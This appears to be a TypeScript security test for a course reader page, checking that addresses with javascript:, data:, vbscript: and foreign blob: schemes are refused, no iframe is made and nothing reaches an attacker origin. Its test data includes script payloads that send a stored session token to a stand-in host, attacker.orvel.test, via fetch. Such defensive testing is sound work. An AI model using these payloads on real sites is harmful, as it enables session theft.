/*
 * Opens the reader with addresses whose scheme could run script or load foreign content, and
 * checks that the refusal text appears, no iframe is made and no request goes to the foreign
 * origin. Each table row becomes a test of its own, and they share one system.
 */
import assert from 'node:assert/strict';
import { describe, test } from 'node:test';

import { openPage, setUpSystem, signInThroughScreen } from './harness';

const env = setUpSystem();

const ATTACKER = 'http://attacker.orvel.test';
const steal = `fetch("${ATTACKER}/"+localStorage.getItem("session_token"))`;

describe('addresses the reader refuses', () => {
  for (const [scheme, address] of [
    ['javascript:', `javascript:${steal}`],
    ['JavaScript: after a tab', `java\tScript:${steal}`],
    ['data:text/html', `data:text/html,<script>${steal}</script>`],
    ['vbscript:', 'vbscript:msgbox("x")'],
    ['blob: of another origin', `blob:${ATTACKER}/2f4c8f0e-1a6b-4d35-9d0e-7b1f3c2a9e11`],
  ] as const) {
    test(`a reader opened with a ${scheme} address shows "Material Unavailable" and sends nothing out`, async () => {
      const { page, context, assertClean } = await openPage(env.browser, env.system);
      const sentOut: string[] = [];
      // Registered before sign-in and navigation, so that an early request is caught too. The 204
      // answers it without any network, and its URL stays in sentOut for the last check.
      await context.route(`${ATTACKER}/**`, async (route) => {
        sentOut.push(route.request().url());
        await route.fulfill({ status: 204 });
      });
      await signInThroughScreen(page);

      await page.goto(`/courses/1/reader?${new URLSearchParams({ title: 'Notes', url: address, content: '' })}`);
      await page.getByText('Material Unavailable').waitFor();
      // Without a frame nothing of the address can run.
      assert.equal(await page.locator('iframe').count(), 0);
      assert.deepEqual(sentOut, []);
      assertClean();
    });
  }
});
